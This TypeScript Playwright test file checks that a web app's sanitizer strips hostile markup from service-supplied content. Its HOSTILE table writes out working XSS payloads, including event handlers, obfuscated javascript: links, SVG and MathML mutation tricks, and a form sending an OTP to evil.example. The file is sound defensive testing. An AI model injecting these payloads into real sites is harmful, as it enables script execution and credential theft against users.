import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { backendPath, launch, loaderHidden, openApp } from "./support/browser";

let browser: Browser;
beforeAll(async () => {
  browser = await launch();
});
afterAll(async () => {
  await browser?.close();
});

/** What a service may send as marked-up text, and the words that must still show of it. */
const HOSTILE: [name: string, html: string, text: string][] = [
  ["a picture's error handler", "<img src=x onerror=\"document.title='hit'\">", ""],
  ["a click handler", "<b onclick=\"document.title='hit'\">bold</b>", "bold"],
  ["a script link", "<a href=\"javascript:document.title='hit'\">read</a>", "read"],
  ["a script link in mixed case after blanks", '<a href="  JaVaScRiPt:alert(1)">read</a>', "read"],
  ["a script link split by an escaped tab", '<a href="jav&#x09;ascript:alert(1)">read</a>', "read"],
  ["a protocol-relative link", '<a href="//evil.example/">read</a>', "read"],
  ["a data: link", '<a href="data:text/html,<script>alert(1)</script>">open</a>', "open"],
  ["a data: picture", "<img src=\"data:image/svg+xml,<svg onload='alert(1)'/>\">", ""],
  [
    "a style that covers the page",
    '<div style="position:fixed;inset:0;background:red">cover</div>',
    "cover",
  ],
  ["a style sheet", "<style>*{display:none}</style>after", "after"],
  ["an svg run on load", '<svg onload="alert(1)"><circle r="5"></circle></svg>', ""],
  ["a script link inside svg", "<svg><a href=javascript:alert(1)><text>x</text></a></svg>", ""],
  ["a frame", '<iframe src="https://example.com/"></iframe>', ""],
  ["a script", "<script>document.title='hit'</script>after", "after"],
  ["an object and an embed", '<object data="https://e.example/x"></object><embed src="x">', ""],
  ["a refresh and a base", '<meta http-equiv="refresh" content="0;url=https://e.example/">', ""],
  [
    "a form that sends elsewhere",
    '<form action="https://evil.example/"><input name="otp"><button>Send</button></form>',
    "Send",
  ],
  ["a handler inside a refused element", "<form><img src=x onerror=alert(1)></form>", ""],
  [
    "markup that breaks out of a noscript",
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    "",
  ],
  [
    "a namespace confusion in MathML",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    "",
  ],
  [
    "a handler on a table cell",
    "<table><tr><td colspan=2 onmouseover=alert(1)>cell</td></tr></table>",
    "cell",
  ],
  ["the app's own ids and classes", '<p id="loader" class="toast" name="x">text</p>', "text"],
  ["unclosed and misnested tags", "<p><b>x<i>y</b>z</p><div><p>w", "xyzw"],
];

const BENIGN: [name: string, html: string, shown: string][] = [
  [
    "bold, italic, paragraphs and a line break",
    "<p>Plain <b>bold</b>, <i>italic</i> and <strong>strong</strong><br>next line</p>",
    "<p>Plain <b>bold</b>, <i>italic</i> and <strong>strong</strong><br>next line</p>",
  ],
  [
    "a link to an https address",
    '<p><a href="https://example.com/news">Read more</a></p>',
    '<p><a href="https://example.com/news" target="_blank" rel="noopener noreferrer">Read more</a></p>',
  ],
  [
    "a table cell across two columns",
    '<table><tr><td colspan="2">Total</td></tr></table>',
    '<table><tbody><tr><td colspan="2">Total</td></tr></tbody></table>',
  ],
  [
    "a picture from an https address",
    '<img src="https://example.com/a.png" alt="A">',
    '<img src="https://example.com/a.png" alt="A">',
  ],
];

const CASES = [...HOSTILE.map(([, html]) => html), ...BENIGN.map(([, html]) => html)];

/** The app's content pages answer with the case the slug names: `case-3`. */
async function contentPages(page: Page) {
  await page.context().route(backendPath("content"), (route) => {
    const slug = new URLSearchParams(route.request().postData() ?? "").get("slug") ?? "";
    const index = Number(slug.replace("case-", ""));
    return route.fulfill({
      status: 200,
      contentType: "application/json",
      headers: { "Access-Control-Allow-Origin": "*" },
      body: JSON.stringify({
        status: true,
        data: { title: `Case ${index}`, content: CASES[index] ?? "" },
        message: "",
      }),
    });
  });
  // Pictures of the cases go nowhere.
  await page.context().route("https://example.com/**", (route) => route.abort());
}

/** What the page drew of a case's text, and everything in it a sanitizer must keep out. */
async function shown(page: Page, index: number) {
  await page.evaluate((i) => {
    window.location.hash = `#/cms/case-${i}`;
  }, index);
  const screen = page.locator('[data-screen="cms"]');
  // Attached, not visible: a case that got through could hide the whole page.
  await screen.locator("h1", { hasText: `Case ${index}` }).waitFor({ state: "attached" });
  return screen.locator(".cms-page .rich-text").evaluate((box) => {
    const elements = [...box.querySelectorAll("*")];
    return {
      html: box.innerHTML,
      text: box.textContent ?? "",
      tags: [...new Set(elements.map((el) => el.localName))].sort(),
      attributes: [...new Set(elements.flatMap((el) => el.getAttributeNames()))].sort(),
      addresses: elements.flatMap((el) =>
        ["href", "src"].flatMap((name) => el.getAttribute(name) ?? []),
      ),
      links: elements
        .filter((el) => el.localName === "a")
        .map((a) => `${a.getAttribute("target")} ${a.getAttribute("rel")}`),
    };
  });
}

const TAGS = new Set([
  "a",
  "b",
  "br",
  "div",
  "i",
  "img",
  "p",
  "strong",
  "table",
  "tbody",
  "td",
  "tr",
]);
const ATTRIBUTES = new Set(["alt", "colspan", "href", "rel", "rowspan", "src", "target", "title"]);

// The page's policy would stop inline code even if the sanitizer let it through: what is checked
// here is what the sanitizer leaves in the page, in the real browser it runs in.
describe("marked-up text from a service", () => {
  it("keeps out handlers, styles, frames, scripts, forms and any address but http(s)", async () => {
    const { page, context } = await openApp(browser, { before: (_c, p) => contentPages(p) });
    await page.locator('[data-screen="home"]').waitFor();
    await loaderHidden(page);
    const seen = [];
    for (const [index, [name]] of HOSTILE.entries()) {
      const drawn = await shown(page, index);
      seen.push({
        name,
        text: drawn.text,
        tags: drawn.tags.filter((tag) => !TAGS.has(tag)),
        attributes: drawn.attributes.filter((attribute) => !ATTRIBUTES.has(attribute)),
        addresses: drawn.addresses.filter((address) => !/^https?:/i.test(address)),
        links: drawn.links.filter((link) => link !== "_blank noopener noreferrer"),
      });
    }
    // One table, so that a fault shows every case it lets through.
    expect(seen).toEqual(
      HOSTILE.map(([name, , text]) => ({
        name,
        text,
        tags: [],
        attributes: [],
        addresses: [],
        links: [],
      })),
    );
    await context.close();
  });

  it("keeps plain formatting, links and pictures as sent", async () => {
    const { page, context } = await openApp(browser, { before: (_c, p) => contentPages(p) });
    await page.locator('[data-screen="home"]').waitFor();
    await loaderHidden(page);
    for (const [offset, [name, , html]] of BENIGN.entries()) {
      const drawn = await shown(page, HOSTILE.length + offset);
      expect({ name, html: drawn.html }).toEqual({ name, html });
    }
    await context.close();
  });
});
